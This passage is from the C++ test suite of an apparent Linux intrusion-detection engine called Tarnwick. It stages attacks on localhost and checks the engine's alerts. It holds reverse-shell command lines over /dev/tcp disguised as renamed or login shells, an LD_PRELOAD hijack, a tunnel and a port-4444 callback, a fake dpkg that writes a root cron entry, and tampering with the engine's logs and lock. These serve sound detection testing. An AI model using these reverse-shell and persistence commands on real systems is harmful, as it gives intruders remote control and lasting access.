    env.insert(QStringLiteral("LD_PRELOAD"), QStringLiteral("/var/tmp/tarnwick-scenario.so"));
    QProcess* p = spawn(QStringLiteral("/bin/sleep"), {QStringLiteral("10")}, env);
    const Alert a = waitForTitle(QStringLiteral("LD_PRELOAD in a new process"), p->processId());
    EXPECT_EQ(a.severity, Severity::high);
    EXPECT_TRUE(a.detail.contains(QStringLiteral("Library: /var/tmp/tarnwick-scenario.so")));
    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1574.006 Dynamic Linker Hijacking \u00B7 CVSS 7.8 High")));
}

TEST_F(EngineScenario, TunnelAndCallbackConnectionsAreFlagged)
{
    startEngine();
    Listener listener;
    ASSERT_TRUE(listener.ok());
    const QString chisel = m_bins.filePath(QStringLiteral("chisel"));
    // A copy of bash named chisel, so only the program's name marks it as a tunnel tool.
    copyProgram(QStringLiteral("/bin/bash"), chisel);
    // The script opens descriptor 3 to the port and then waits up to 30 s for a line on it,
    // holding the connection open long enough for the network tick.
    const QString hold = QStringLiteral("exec 3<>/dev/tcp/127.0.0.1/%1; read -t 30 -u 3 x");
    QProcess* tunnel = spawn(chisel, {QStringLiteral("-c"), hold.arg(listener.port())});
    const Alert t = waitFor([&](const Alert& a) { return a.source == Source::network && a.pid == tunnel->processId(); });
    EXPECT_EQ(t.title, QStringLiteral("Tunnel to 127.0.0.1:%1").arg(listener.port()));
    EXPECT_EQ(t.severity, Severity::high);

    // Port 4444 is requested by number; the callback check depends on this exact port.
    Listener callback(4444);
    if (!callback.ok())
        GTEST_SKIP() << "port 4444 is taken on this machine";
    // A bash under its own name, so the callback port is the only thing that marks this
    // connection.
    QProcess* beacon = spawn(QStringLiteral("/bin/bash"), {QStringLiteral("-c"), hold.arg(4444)});
    const Alert b = waitFor([&](const Alert& a) { return a.source == Source::network && a.pid == beacon->processId(); });
    EXPECT_EQ(b.title, QStringLiteral("Connection to callback port 4444"));
    EXPECT_TRUE(waitUntil([&] {
        for (const Conn& c : readConns(m_data.filePath(QStringLiteral("Tarnwick.conns.json"))))
            if (c.pid == beacon->processId() && c.flag == QLatin1String("callback"))
                return true;
        return false;
    }));
}

TEST_F(EngineScenario, InvalidConfigurationKeepsTheLastGoodOne)
{
    GuardConfig c;
    c.autoResponseEnabled = true;
    // Auto-response alone is the profile the rejection below expects to stay in force, named
    // "(Balanced)" in its detail.
    writeConfig(c);
    startEngine();
    {
        // The braces close the file, flushing the bad content before the wait begins.
        QFile f(m_data.filePath(QStringLiteral("Tarnwick.config.json")));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        // The value has the wrong type and the key is unknown; the whole file must be rejected.
        f.write("{\"game_processes\": \"not a list\", \"my_own_key\": 1}");
    }
    const Alert rejected = waitFor([](const Alert& a) { return a.title == QStringLiteral("Configuration rejected"); });
    EXPECT_EQ(rejected.source, Source::system);
    EXPECT_EQ(rejected.severity, Severity::medium);
    EXPECT_TRUE(rejected.detail.contains(QStringLiteral("(Balanced)"))) << "the last good configuration stays";

    // The same earlier configuration plus a High threshold and kill on critical, which the reload
    // is expected to call Aggressive.
    c.autoResponseMinSeverity = QStringLiteral("High");
    c.autoKillOnCritical = true;
    writeConfig(c);
    const Alert reloaded = waitFor([](const Alert& a) { return a.title == QStringLiteral("Configuration reloaded"); });
    EXPECT_TRUE(reloaded.detail.contains(QStringLiteral("Aggressive"))) << reloaded.detail.toStdString();
}

// A configuration nested 100,000 levels deep is refused with its reason
// and the engine goes on; a change that mutes it is a medium finding that
// says what changed.
TEST_F(EngineScenario, HostileConfigurationsAreRefusedOrReported)
{
    startEngine();
    {
        QFile f(m_data.filePath(QStringLiteral("Tarnwick.config.json")));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        // 14 bytes of prefix, 100,000 '[', "1", 100,000 ']' and "}" make 200,016 bytes, nested far
        // past the 64 levels the rejection reports.
        const QByteArray deep = "{\"watch_dirs\":" + QByteArray(100000, '[') + "1" + QByteArray(100000, ']') + "}";
        ASSERT_EQ(f.write(deep), deep.size());
    }
    const Alert rejected = waitFor([](const Alert& a) { return a.title == QStringLiteral("Configuration rejected"); });
    EXPECT_TRUE(rejected.detail.contains(QStringLiteral("nested deeper than 64 levels"))) << rejected.detail.toStdString();
    // The engine must still run after parsing the deep file.
    EXPECT_EQ(m_engine->state(), QProcess::Running);

    GuardConfig c;
    // Each field weakens a default in its own way: a far higher burst count, bash exempted, and
    // the home folders replaced by an empty folder. The finding must list each change on its own
    // line.
    c.ransomwareBurstCount = 1000000;
    c.gameProcesses = {QStringLiteral("bash")};
    c.watchDirs = {m_data.filePath(QStringLiteral("empty"))};
    // The replacement watch folder must exist, so the change is not refused for naming a missing
    // folder.
    ASSERT_TRUE(QDir().mkpath(c.watchDirs.front()));
    writeConfig(c);
    const Alert weakened = waitFor(
        [](const Alert& a) { return a.title == QStringLiteral("Protection weakened by a configuration change"); });
    EXPECT_EQ(weakened.severity, Severity::medium);
    for (const QString& line : {QStringLiteral("Changed: ransomware_burst_count: 20 -> 1000000"),
                                QStringLiteral("Changed: game_processes adds bash"),
                                QStringLiteral("Changed: watch_dirs replaces the home folders with ") + c.watchDirs.front()})
        EXPECT_TRUE(weakened.detail.contains(line)) << line.toStdString() << "\n" << weakened.detail.toStdString();
}

TEST_F(EngineScenario, OneEnginePerFolderAndACleanStop)
{
    startEngine();
    QProcess second;
    // A second engine on the same folder is expected to exit with 1 and say why on its stderr,
    // which this QProcess captures.
    second.start(engineBin(), {QStringLiteral("run"), QStringLiteral("--data-dir"), dataDir()});
    ASSERT_TRUE(second.waitForFinished(kWaitMs)) << "a second engine on the folder did not exit within "
                                                 << kWaitMs / 1000 << " s";
    EXPECT_EQ(second.exitCode(), 1);
    EXPECT_TRUE(second.readAllStandardError().contains("another engine already runs on"));

    // SIGTERM must give a normal exit with code 0, after the engine logs its stop as the last
    // line.
    m_engine->terminate();
    ASSERT_TRUE(m_engine->waitForFinished(kWaitMs)) << "the engine did not exit within " << kWaitMs / 1000
                                                    << " s of its SIGTERM";
    EXPECT_EQ(m_engine->exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(m_engine->exitCode(), 0);
    const QList<Alert> alerts = readAlerts(logFile());
    ASSERT_FALSE(alerts.isEmpty());
    EXPECT_EQ(alerts.back().title, QStringLiteral("Engine stopped"));

    QFile stats(m_data.filePath(QStringLiteral("Tarnwick.stats.json")));
    ASSERT_TRUE(stats.open(QIODevice::ReadOnly));
    const auto j = nlohmann::json::parse(stats.readAll().toStdString());
    for (const char* key : {"total_alerts", "threats", "actions", "quarantined", "uptime_secs", "peak_risk"})
        EXPECT_TRUE(j.contains(key) && j.at(key).is_number_integer()) << key;
    // total_alerts must equal the number of lines in the log, so every finding counted was also
    // written.
    EXPECT_EQ(j.at("total_alerts").get<qint64>(), alerts.size());
}

TEST_F(EngineScenario, CommandLine)
{
    struct Case {
        QStringList args;
        int exit;
        QByteArray out;
    } cases[] = {
        {{QStringLiteral("--help")}, 0, "Usage: Tarnwick_engine run"},
        {{QStringLiteral("--version")}, 0, "Tarnwick_engine 0."},
        {{}, 2, ""},
        {{QStringLiteral("run"), QStringLiteral("--bogus")}, 2, ""},
    };
    for (const Case& c : cases) {
        QProcess p;
        p.start(engineBin(), c.args);
        ASSERT_TRUE(p.waitForFinished(kWaitMs)) << c.args.join(' ').toStdString();
        EXPECT_EQ(p.exitCode(), c.exit) << c.args.join(' ').toStdString();
        EXPECT_TRUE(p.readAllStandardOutput().contains(c.out));
    }
}

TEST_F(EngineScenario, UnprivilegedEnginePollsAndSaysSo)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "needs root to start the engine as another user";
    // The data folder is handed to the uid named nobody, so the engine can still write there after
    // dropping root.
    constexpr uid_t nobody = 65534;
    ASSERT_EQ(::chown(QFile::encodeName(m_data.path()).constData(), nobody, nobody), 0);
    m_engine = std::make_unique<QProcess>();
    // Groups go first, then the gid, then the uid: once setuid drops root, the other two would no
    // longer be allowed. _exit(99) stops a child whose drop failed from running the engine as
    // root.
    m_engine->setChildProcessModifier([] {
        if (::setgroups(0, nullptr) != 0 || ::setgid(nobody) != 0 || ::setuid(nobody) != 0)
            ::_exit(99);
    });
    // No --proc-poll-ms is given, so the start line must report the default polling period of 500
    // ms.
    m_engine->start(engineBin(), {QStringLiteral("run"), QStringLiteral("--data-dir"), dataDir()});
    ASSERT_TRUE(m_engine->waitForStarted(kWaitMs));
    const Alert started = waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine started"); });
    EXPECT_TRUE(started.detail.contains(QStringLiteral("Process sentinel: polling /proc every 500 ms.")));
    const Alert degraded = waitFor([](const Alert& a) { return a.title == QStringLiteral("Process sentinel degraded"); });
    EXPECT_EQ(degraded.source, Source::system);
    EXPECT_EQ(degraded.severity, Severity::medium);
    EXPECT_TRUE(degraded.detail.contains(QStringLiteral("administrator rights")));
    waitFor([](const Alert& a) { return a.title == QStringLiteral("Sentinels degraded"); });
}

TEST_F(EngineScenario, CriticalFindingsReachThePhoneRateLimited)
{
    if (QStandardPaths::findExecutable(QStringLiteral("curl")).isEmpty())
        GTEST_SKIP() << "curl is not installed";
    test::LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    server.setReply({200, "{\"id\":\"x1\",\"event\":\"message\"}"});
    // The topic carries the test's pid, so it can be searched for in the log without a match from
    // another run.
    const QString topic = QStringLiteral("tw-secret-topic-%1").arg(::getpid());
    GuardConfig c;
    // The trailing slash on the server URL and the spaces around the topic must both disappear:
    // the request line expected below is "POST /<topic>" with one slash.
    c.ntfyServer = server.baseUrl() + QStringLiteral("/");
    c.ntfyTopic = QStringLiteral(" %1 ").arg(topic);
    writeConfig(c);
    // At most 2 pushes per 3-second window; the third critical finding inside the window is held
    // back for a summary.
    startEngine({QStringLiteral("--push-limit"), QStringLiteral("2"), QStringLiteral("--push-window-secs"), QStringLiteral("3")});

    QList<qint64> pids;
    // Each finding is awaited before the next program starts, so the three findings come in order
    // within the window.
    for (int i = 0; i < 3; ++i) {
        const QString path = QStringLiteral("/dev/shm/tarnwick-push-%1-%2").arg(::getpid()).arg(i);
        copyProgram(QStringLiteral("/bin/sleep"), path);
        pids << spawn(path, {QStringLiteral("20")})->processId();
        waitForTitle(QStringLiteral("Program run from shared memory"), pids.back());
    }
    // The summary goes out once the window has room again, seconds after
    // the third finding: had that finding been pushed on its own, its
    // request would be in by then, before the summary.
    ASSERT_TRUE(waitUntil([&] {
        const auto& r = server.requests();
        // The wait ends on a summary push, whose title begins "Tarnwick: 1 more".
        return !r.isEmpty() && r.back().header("Title").startsWith("Tarnwick: 1 more");
    })) << "no summary push within " << kWaitMs / 1000 << " s; requests: " << server.requests().size();
    const auto& reqs = server.requests();
    // Exactly three requests: two findings and one summary, none for the held-back finding on its
    // own.
    ASSERT_EQ(reqs.size(), 3) << "two findings pushed, the third held back and summarised";
    for (int i = 0; i < 2; ++i) {
        EXPECT_EQ(reqs[i].requestLine, QByteArray("POST /" + topic.toUtf8() + " HTTP/1.1"));
        EXPECT_EQ(reqs[i].header("Title"), QByteArray("Tarnwick: Program run from shared memory"));
        EXPECT_EQ(reqs[i].header("Priority"), QByteArray("urgent"));
        EXPECT_TRUE(reqs[i].header("Tags").contains("rotating_light"));
        EXPECT_TRUE(reqs[i].body.contains("PID: "));
    }
    EXPECT_EQ(reqs[2].header("Title"), QByteArray("Tarnwick: 1 more critical finding"));
    QFile log(logFile());
    ASSERT_TRUE(log.open(QIODevice::ReadOnly));
    // The topic acts as the push channel's secret, so the log must not contain it.
    EXPECT_FALSE(log.readAll().contains(topic.toUtf8())) << "the topic is never logged";
}

// Reverse shells in disguise: a renamed copy of bash, a real bash posing as
// a login shell (a session leader whose argv[0] is "-bash"), and a copy
// named like the panel. Names grant nothing: each is critical and killed.
struct DisguiseCase {
    const char* name;
    const char* copyAs;  // a copy of bash under this name, or null for /bin/bash itself
    const char* argv0;
    bool sessionLeader;
};

// The three cases are a renamed copy of bash, a real bash whose argv[0] is "-bash" as a session
// leader, and a copy named tarnwick.
const DisguiseCase kDisguises[] = {
    {"RenamedCopyOfBash", "updater", "updater", false},
    {"FakeLoginShell", nullptr, "-bash", true},
    {"ProcessNamedTarnwick", "tarnwick", "tarnwick", false},
};

class DisguisedReverseShell : public EngineScenario, public ::testing::WithParamInterface<DisguiseCase> {};

TEST_P(DisguisedReverseShell, IsCriticalAndKilled)
{
    const DisguiseCase& c = GetParam();
    GuardConfig cfg;
    // With auto-response on and kill on critical, the first critical finding kills the shell.
    cfg.autoResponseEnabled = true; // at critical
    cfg.autoKillOnCritical = true;
    writeConfig(cfg);
    startEngine();

    QString program = QStringLiteral("/bin/bash");
    if (c.copyAs) {
        program = m_bins.filePath(QLatin1String(c.copyAs));
        copyProgram(QStringLiteral("/bin/bash"), program);
    }
    Listener listener;
    ASSERT_TRUE(listener.ok());
    // The outer bash execs the program under the case's argv[0] with an interactive shell on the
    // connection. For FakeLoginShell, exec -a gives /bin/bash the name "-bash".
    const QString line = QStringLiteral("exec -a %1 %2 -i >& /dev/tcp/127.0.0.1/%3 0>&1")
                             .arg(QLatin1String(c.argv0), program)
                             .arg(listener.port());
    QProcess* shell = spawn(QStringLiteral("/bin/bash"), {QStringLiteral("-c"), line},
                            QProcessEnvironment::systemEnvironment(), c.sessionLeader);
    const qint64 pid = shell->processId();

    // Two sentinels may see the attack (the shell's descriptors, its
    // connection); whichever comes first kills, and that one is critical.
    const QString killed = QStringLiteral("Action: Killed process %1 (%2)").arg(pid).arg(QFileInfo(program).fileName());
    const Alert a = waitFor([&](const Alert& x) { return x.pid == pid && hasLine(x, killed); }, kWaitMs,
                            QStringLiteral("a finding about pid %1 that says \"%2\"").arg(pid).arg(killed));
    EXPECT_TRUE(a.title.startsWith(QStringLiteral("Reverse shell"))) << a.title.toStdString();
    EXPECT_EQ(a.severity, Severity::critical) << a.detail.toStdString();
    EXPECT_TRUE(shell->state() == QProcess::NotRunning || shell->waitForFinished(kWaitMs));
    EXPECT_EQ(shell->exitStatus(), QProcess::CrashExit);
    // A later finding about the same shell names the earlier response
    // rather than calling the dead shell protected.
    for (const Alert& x : readAlerts(logFile())) {
        if (x.pid == pid) {
            EXPECT_FALSE(x.detail.contains(QStringLiteral("protected"))) << x.detail.toStdString();
        }
    }
}

INSTANTIATE_TEST_SUITE_P(Disguises, DisguisedReverseShell, ::testing::ValuesIn(kDisguises),
                         [](const auto& info) { return std::string(info.param.name); });

TEST_F(EngineScenario, ProgramNamedDpkgWritingACronEntryIsReported)
{
    // The interpreter itself, not a wrapper script found first on PATH.
    const QString python = QFileInfo(QStringLiteral("/usr/bin/python3")).canonicalFilePath();
    if (python.isEmpty())
        GTEST_SKIP() << "python3 is not installed";
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    // The test root gets its own etc/cron.d and var/lib/dpkg, and --root-prefix points the engine
    // at them.
    ASSERT_TRUE(QDir().mkpath(root.filePath(QStringLiteral("etc/cron.d"))));
    ASSERT_TRUE(QDir().mkpath(root.filePath(QStringLiteral("var/lib/dpkg"))));
    startEngine({QStringLiteral("--root-prefix"), root.path()});
    waitFor([](const Alert& a) { return a.title == QStringLiteral("Sentinels ready"); });

    // Named dpkg, and even holding dpkg's lock in the test root: still not
    // the package manager, whose executable it is not.
    const QString fake = m_bins.filePath(QStringLiteral("dpkg"));
    copyProgram(python, fake);
    const QString entry = root.filePath(QStringLiteral("etc/cron.d/fake-dpkg"));
    // python -c sets sys.argv[1] to the test root passed after the script. The script takes dpkg's
    // frontend lock there, writes a cron entry, and sleeps 30 s still holding the lock.
    const QString script = QStringLiteral(
        "import fcntl, sys, time\n"
        "lock = open(sys.argv[1] + '/var/lib/dpkg/lock-frontend', 'w')\n"
        "fcntl.lockf(lock, fcntl.LOCK_EX)\n"
        "open(sys.argv[1] + '/etc/cron.d/fake-dpkg', 'w').write('* * * * * root /tmp/.x\\n')\n"
        "time.sleep(30)\n");
    // The fake's pid is not needed: the finding is matched by its location.
    spawn(fake, {QStringLiteral("-c"), script, root.path()});

    const Alert a = waitFor([&](const Alert& x) {
        return x.title == QStringLiteral("Cron job added") && x.detail.contains(QStringLiteral("Location: ") + entry);
    });
    EXPECT_EQ(a.source, Source::persistence);
    EXPECT_EQ(a.severity, Severity::high);
}

TEST_F(EngineScenario, PushClientShowsNoTopicAndCanBeStopped)
{
    if (QStandardPaths::findExecutable(QStringLiteral("curl")).isEmpty())
        GTEST_SKIP() << "curl is not installed";
    // The server takes the request and never answers, so curl is still
    // running when every command line on the machine is read.
    test::LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    // A server that never answers keeps curl waiting, so the /proc scan below finds it still
    // running.
    server.setSilent(true);
    const QString topic = QStringLiteral("tw-cmdline-topic-%1").arg(::getpid());
    GuardConfig c;
    c.ntfyServer = server.baseUrl();
    c.ntfyTopic = topic;
    writeConfig(c);
    startEngine();

    const QString path = QStringLiteral("/dev/shm/tarnwick-topic-%1").arg(::getpid());
    copyProgram(QStringLiteral("/bin/sleep"), path);
    spawn(path, {QStringLiteral("20")});
    ASSERT_TRUE(waitUntil([&] { return !server.requests().isEmpty(); }))
        << "no push request reached the server within " << kWaitMs / 1000 << " s";
    // The topic goes into the request line, which the server sees, yet it must not appear in any
    // command line.
    EXPECT_EQ(server.requests().front().requestLine, QByteArray("POST /" + topic.toUtf8() + " HTTP/1.1"));

    int curls = 0;
    QByteArray blocked;
    // Only all-digit entries under /proc are processes; others such as self or sys are skipped.
    for (const QString& entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
        bool isPid = false;
        entry.toLongLong(&isPid);
        if (!isPid)
            continue;
        QFile f(QStringLiteral("/proc/%1/cmdline").arg(entry));
        if (!f.open(QIODevice::ReadOnly))
            continue;
        const QByteArray cmd = f.readAll();
        // Each process's command line, NUL-separated, must not contain the topic; the NULs are
        // turned into spaces only for the failure message.
        EXPECT_FALSE(cmd.contains(topic.toUtf8())) << "pid " << entry.toStdString() << ": " << QByteArray(cmd).replace('\0', ' ').constData();
        QFile stat(QStringLiteral("/proc/%1/stat").arg(entry));
        if (stat.open(QIODevice::ReadOnly)) {
            const QByteArray st = stat.readAll();
            // Past the last ')' and its space, fields[0] is the state and fields[1] is the parent
            // pid.
            const QList<QByteArray> fields = st.mid(st.lastIndexOf(')') + 2).split(' ');
            // A child of the engine whose command line holds --config is counted as the push
            // client.
            if (fields.value(1).toLongLong() == m_engine->processId() && cmd.contains("--config")) {
                ++curls;
                QFile status(QStringLiteral("/proc/%1/status").arg(entry));
                if (status.open(QIODevice::ReadOnly)) {
                    for (const QByteArray& line : status.readAll().split('\n')) {
                        // SigBlk is the hex mask of blocked signals; all zeros means the client
                        // blocks none.
                        if (line.startsWith("SigBlk:"))
                            blocked = line.mid(7).trimmed();
                    }
                }
            }
        }
    }
    EXPECT_EQ(curls, 1) << "the push client was running while the command lines were read";
    // The engine blocks its stop signals to take them on its event loop;
    // the client it starts must not inherit that and outlive a TERM.
    EXPECT_EQ(blocked.toStdString(), "0000000000000000");
}

TEST_F(EngineScenario, UnderPkexecOnlyRunAndDetachAreTakenAndNothingIsTouched)
{
    // As root the measured fault gave a root-owned folder to the user; the
    // same refusal holds for any caller.
    const QString folder = m_data.filePath(QStringLiteral("root-owned"));
    // The folder exists with a known owner and mode, so any change by a refused run would show.
    ASSERT_TRUE(QDir().mkpath(folder));
    ASSERT_EQ(::chmod(QFile::encodeName(folder).constData(), 0775), 0);
    struct stat before{};
    ASSERT_EQ(::stat(QFile::encodeName(folder).constData(), &before), 0);

    // An environment holding only PKEXEC_UID and PATH, as under pkexec; the system environment is
    // not inherited.
    QProcessEnvironment env;
    env.insert(QStringLiteral("PKEXEC_UID"), QStringLiteral("65534"));
    env.insert(QStringLiteral("PATH"), QStringLiteral("/usr/sbin:/usr/bin:/sbin:/bin"));
    // Every form here falls outside plain "run" and "run --detach": a data folder, a root prefix,
    // a descendant filter, or help.
    const QStringList refused[] = {
        {QStringLiteral("run"), QStringLiteral("--data-dir"), folder},
        {QStringLiteral("run"), QStringLiteral("--detach"), QStringLiteral("--data-dir"), folder},
        {QStringLiteral("run"), QStringLiteral("--root-prefix"), folder},
        {QStringLiteral("run"), QStringLiteral("--only-descendants-of"), QStringLiteral("1")},
        {QStringLiteral("--help")},
    };
    for (const QStringList& args : refused) {
        QProcess p;
        p.setProcessEnvironment(env);
        p.start(engineBin(), args);
        ASSERT_TRUE(p.waitForFinished(kWaitMs));
        EXPECT_EQ(p.exitCode(), 2) << args.join(' ').toStdString();
        const QByteArray err = p.readAllStandardError();
        EXPECT_TRUE(err.contains("accepts only \"run\" and \"--detach\"")) << err.constData();
        // The refusal must be exactly one line on stderr.
        EXPECT_EQ(err.count('\n'), 1) << "one line: " << err.constData();
    }
    struct stat after{};
    ASSERT_EQ(::stat(QFile::encodeName(folder).constData(), &after), 0);
    EXPECT_EQ(after.st_uid, before.st_uid);
    EXPECT_EQ(after.st_gid, before.st_gid);
    EXPECT_EQ(after.st_mode, before.st_mode);
    // The folder must stay empty, so no refused run created a lock or log there.
    EXPECT_TRUE(QDir(folder).isEmpty(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot));
}

// Returns 0 unless the lock file exists and its text ends with a newline. The newline marks a
// complete write, so "4312\n" gives 4312 while a partly written "43" gives 0.
pid_t pidInLockFile(const QString& folder)
{
    QFile f(folder + QStringLiteral("/Tarnwick.engine.lock"));
    if (!f.open(QIODevice::ReadOnly))
        return 0;
    const QByteArray text = f.readAll();
    return text.endsWith('\n') ? pid_t(text.trimmed().toLongLong()) : 0;
}

// Asks with F_OFD_GETLK whether a write lock over the whole file, zero start and zero length,
// would conflict. A lock held through any other open file description is reported, even one in
// this process.
bool lockHeld(const QString& folder)
{
    const int fd = ::open(QFile::encodeName(folder + QStringLiteral("/Tarnwick.engine.lock")).constData(), O_RDONLY | O_CLOEXEC);
    if (fd < 0)
        return false;
    struct flock fl{};
    fl.l_type = F_WRLCK;
    fl.l_whence = SEEK_SET;
    const bool held = ::fcntl(fd, F_OFD_GETLK, &fl) == 0 && fl.l_type != F_UNLCK;
    ::close(fd);
    return held;
}

TEST_F(EngineScenario, DetachedEngineRunsInTheBackgroundUnderTheLockWithItsPid)
{
    const QStringList args{QStringLiteral("run"), QStringLiteral("--detach"), QStringLiteral("--data-dir"), dataDir(),
                           QStringLiteral("--only-descendants-of"), QString::number(::getpid())};
    QProcess starter;
    starter.start(engineBin(), args);
    ASSERT_TRUE(starter.waitForFinished(kWaitMs));
    EXPECT_EQ(starter.exitCode(), 0) << starter.readAllStandardError().constData();
    // The parent said yes only once the folder was locked and the pid in.
    const pid_t pid = pidInLockFile(dataDir());
    ASSERT_GT(pid, 0);
    // Added at once, so TearDown kills the background engine even if a later assertion ends the
    // test.
    m_detached << pid;
    EXPECT_NE(qint64(pid), starter.processId()) << "the engine runs on in a process of its own";
    EXPECT_TRUE(lockHeld(dataDir()));
    struct stat exe{};
    struct stat bin{};
    // The background process's executable must be the same file, same device and inode, as the
    // engine binary.
    ASSERT_EQ(::stat(QStringLiteral("/proc/%1/exe").arg(pid).toLocal8Bit().constData(), &exe), 0);
    ASSERT_EQ(::stat(engineBin().toLocal8Bit().constData(), &bin), 0);
    EXPECT_TRUE(exe.st_dev == bin.st_dev && exe.st_ino == bin.st_ino);
    const Alert started = waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine started"); });
    // The start line is logged by the background engine, not by the starter that exited.
    EXPECT_EQ(started.pid, qint64(pid));

    // A second start on the folder: refused at once, one line saying why.
    QProcess second;
    second.start(engineBin(), args);
    ASSERT_TRUE(second.waitForFinished(kWaitMs));
    EXPECT_EQ(second.exitCode(), 1);
    const QByteArray err = second.readAllStandardError();
    // The refusal names the running engine's pid, taken from the lock file.
    EXPECT_TRUE(err.contains("another engine already runs on") && err.contains(QByteArray::number(pid))) << err.constData();
    EXPECT_EQ(err.count('\n'), 1) << err.constData();

    ASSERT_EQ(::kill(pid, SIGTERM), 0);
    waitFor([](const Alert& a) { return a.title == QStringLiteral("Engine stopped"); });
    // Once the engine stops, nothing holds the lock any more.
    EXPECT_TRUE(waitUntil([&] { return !lockHeld(dataDir()); })) << "the lock goes with the engine";
}

TEST_F(EngineScenario, DetachFailsWithItsReasonWhenTheFolderIsUnusable)
{
    // An ordinary file where the data folder should be.
    const QString notAFolder = m_data.filePath(QStringLiteral("a-file"));
    QFile f(notAFolder);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.close();
    QProcess p;
    p.start(engineBin(), {QStringLiteral("run"), QStringLiteral("--detach"), QStringLiteral("--data-dir"), notAFolder});
    ASSERT_TRUE(p.waitForFinished(kWaitMs));
    // The reason reaches the caller, with exit code 1 and one line on stderr, before any
    // detaching.
    EXPECT_EQ(p.exitCode(), 1);
    const QByteArray err = p.readAllStandardError();
    EXPECT_TRUE(err.startsWith("Tarnwick_engine: cannot use the data folder")) << err.constData();
    EXPECT_EQ(err.count('\n'), 1) << err.constData();
}

} // namespace

int main(int argc, char** argv)
{
    return tarnwick::test::runAllTests(argc, argv);
}

namespace {

// A program in shared memory that sleeps: a finding at each start.
class BlindScenario : public EngineScenario {
protected:
    // The copy is made once per test and reused. Each call starts a new sleep 30 from it, so each
    // call gives a new pid and a new critical finding.
    qint64 runFromSharedMemory()
    {
        const QString path = QStringLiteral("/dev/shm/tarnwick-blind-%1").arg(::getpid());
        if (!QFile::exists(path))
            copyProgram(QStringLiteral("/bin/sleep"), path);
        return spawn(path, {QStringLiteral("30")})->processId();
    }
};

} // namespace

TEST_F(BlindScenario, ADeletedDataFolderIsMadeAgainAndSaysSo)
{
    startEngine();
    // The whole data folder, log and lock included, is removed while the engine runs.
    ASSERT_TRUE(QDir(dataDir()).removeRecursively());
    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Engine data folder tampered with"); });
    EXPECT_EQ(a.severity, Severity::high);
    EXPECT_EQ(a.source, Source::files);
    EXPECT_TRUE(a.detail.contains(QStringLiteral("deleted"))) << a.detail.toStdString();
    EXPECT_TRUE(hasLine(a, QStringLiteral("MITRE ATT&CK: T1562.001 Impair Defenses: Disable or Modify Tools \u00B7 CVSS 7.1 High")));
    // Later findings land in the folder made again.
    const qint64 pid = runFromSharedMemory();
    waitForTitle(QStringLiteral("Program run from shared memory"), pid);
}

// The data folder swapped for a decoy whose lock another process holds:
// the engine puts its own folder back, says so, and goes on writing there.
TEST_F(BlindScenario, AFolderSwappedForADecoyIsPutBackAndSaysSo)
{
    startEngine();
    const QString decoy = dataDir() + QStringLiteral(".decoy");
    ASSERT_TRUE(QDir().mkpath(decoy));
    m_removeAfter << decoy + QStringLiteral("/Tarnwick.engine.lock");
    // The test holds this lock, so the engine cannot just take over the decoy's lock file.
    const int held = ::open(QFile::encodeName(decoy + QStringLiteral("/Tarnwick.engine.lock")).constData(),
                            O_RDWR | O_CREAT | O_CLOEXEC, 0600);
    ASSERT_GE(held, 0);
    ASSERT_EQ(::flock(held, LOCK_EX | LOCK_NB), 0);
    // RENAME_EXCHANGE swaps the two paths in one step: the data path now names the decoy, and the
    // decoy path names the engine's folder.
    ASSERT_EQ(::renameat2(AT_FDCWD, QFile::encodeName(dataDir()).constData(), AT_FDCWD, QFile::encodeName(decoy).constData(),
                          RENAME_EXCHANGE),
              0);
    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Engine data folder tampered with"); });
    EXPECT_TRUE(a.detail.contains(QStringLiteral("put its own folder back"))) << a.detail.toStdString();
    // The finding is awaited at the data path, which holds the engine's own folder again only if
    // it was put back.
    const qint64 pid = runFromSharedMemory();
    waitForTitle(QStringLiteral("Program run from shared memory"), pid);
    ::close(held);
    QDir(decoy).removeRecursively();
}

// The lock file deleted and made again: the engine locks the new one, says
// so, and a second engine is still refused.
TEST_F(BlindScenario, ALockFileMadeAgainIsLockedAgainAndSaysSo)
{
    startEngine();
    // The lock file is deleted and replaced by an empty file of the same name.
    const QString lock = m_data.filePath(QStringLiteral("Tarnwick.engine.lock"));
    ASSERT_TRUE(QFile::remove(lock));
    ASSERT_TRUE(QFile(lock).open(QIODevice::WriteOnly));
    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Engine lock file tampered with"); });
    EXPECT_EQ(a.severity, Severity::high);
    QFile f(lock);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    // The engine must have locked the new file and written its own pid into it.
    EXPECT_EQ(f.readAll().trimmed(), QByteArray::number(m_engine->processId()));
    QProcess second;
    second.start(engineBin(), {QStringLiteral("run"), QStringLiteral("--data-dir"), dataDir()});
    ASSERT_TRUE(second.waitForFinished(10000));
    EXPECT_EQ(second.exitCode(), 1);
    EXPECT_TRUE(second.readAllStandardError().contains("another engine already runs on"));
}

TEST_F(BlindScenario, ALogReplacedByALinkIsMovedAsideAndANewOneBegun)
{
    startEngine();
    ASSERT_TRUE(QFile::remove(logFile()));
    // The log now points at /dev/null, so findings written through the link would vanish.
    ASSERT_TRUE(QFile::link(QStringLiteral("/dev/null"), logFile()));
    // A new finding makes the engine write, which is when it meets the link.
    const qint64 pid = runFromSharedMemory();
    waitForTitle(QStringLiteral("Program run from shared memory"), pid);
    const Alert a = waitFor([](const Alert& x) { return x.title == QStringLiteral("Alert log tampered with"); });
    EXPECT_TRUE(a.detail.contains(QStringLiteral("symbolic link"))) << a.detail.toStdString();
    // The moved-aside link points at a device file, which the System filter lets the listing
    // include.
    const QStringList aside = QDir(dataDir()).entryList({QStringLiteral("Tarnwick.log.jsonl.tampered-*")}, QDir::System);
    ASSERT_EQ(aside.size(), 1) << "the link is kept, not deleted";
